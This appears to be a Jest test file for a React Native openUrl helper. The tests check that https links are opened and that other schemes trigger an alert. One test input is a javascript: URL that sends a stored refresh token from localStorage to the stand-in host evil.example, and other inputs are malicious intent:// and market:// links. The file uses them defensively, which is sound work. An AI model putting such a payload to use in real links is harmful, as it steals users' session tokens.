/*
 * Checks that openUrl passes an https address to Linking.openURL and answers other addresses with
 * an alert instead. Both ends are replaced by mocks, so nothing really opens.
 */
import { Linking } from 'react-native';

import { showAlert } from './alert';
import { openUrl } from './openUrl';

jest.mock('./alert', () => ({ showAlert: jest.fn() }));

const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);

// Clearing forgets recorded calls but keeps the resolved value of the `openURL` spy, which is set
// just once above.
beforeEach(() => jest.clearAllMocks());

test.each([
  'javascript:fetch("//evil.example?"+localStorage.tvx_refresh_token)',
  'intent://pay#Intent;package=com.evil;end',
  'market://details?id=com.evil',
  'data:text/html,hi',
  'file:///sdcard/a.mp4',
  'http://evil.example/a.mp4',
])('%s is not opened and says so', async (url) => {
  await openUrl(url);
  expect(open).not.toHaveBeenCalled();
  expect(showAlert).toHaveBeenCalledWith("This link can't be opened.");
});

test('an https address is handed to the system', async () => {
  await openUrl('https://cdn.example/v.mp4');
  expect(open).toHaveBeenCalledWith('https://cdn.example/v.mp4');
  expect(showAlert).not.toHaveBeenCalled();
});
